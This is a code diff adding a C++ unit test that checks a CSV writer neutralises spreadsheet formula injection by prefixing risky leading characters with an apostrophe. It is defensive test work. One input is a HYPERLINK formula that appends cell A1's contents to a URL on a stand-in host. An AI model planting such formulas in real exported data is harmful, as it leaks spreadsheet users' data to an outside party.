@@ -36,3 +36,32 @@ TEST(WriteCsv, QuotesOnlyWhereNeededAndEndsRecordsWithCrLf)
         EXPECT_EQ(writeCsv(c.table, c.mark), c.expected);
     }
 }
+
+TEST(WriteCsv, KeepsATextThatASpreadsheetWouldRunAsAFormulaAText)
+{
+    struct Case {
+        const char* name;
+        Cell cell;
+        std::string field;
+    };
+    const std::string minusAlefLam = std::string("-").append(alefLam);
+    const Case cases[] = {
+        {"an equals sign", Cell::of("=HYPERLINK(\"http://x/?q=\"&A1,\"click\")"),
+         "\"'=HYPERLINK(\"\"http://x/?q=\"\"&A1,\"\"click\"\")\""},
+        {"a plus sign", Cell::of("+1"), "'+1"},
+        {"a minus sign", Cell::of("-2+3"), "'-2+3"},
+        {"an at sign", Cell::of("@SUM(A1)"), "'@SUM(A1)"},
+        {"a tab", Cell::of("\t=1"), "'\t=1"},
+        {"a carriage return, quoted with it", Cell::of("\r=1"), "\"'\r=1\""},
+        // Only the first character counts, and numbers stay numbers.
+        {"a sign inside a text", Cell::of("a=b-c"), "a=b-c"},
+        {"Arabic after a sign", Cell::of(minusAlefLam), "'-" + std::string(alefLamUtf8)},
+        {"a negative number", Cell::of(-5), "-5"},
+        {"an empty text", Cell::of(""), ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        EXPECT_EQ(writeCsv(CellTable({"t"}, {{c.cell}})), "t\r\n" + c.field + "\r\n");
+        EXPECT_EQ(writeCsv(CellTable({"t"}, {{c.cell}}), ByteOrderMark::with), "\xEF\xBB\xBFt\r\n" + c.field + "\r\n");
+    }
+}
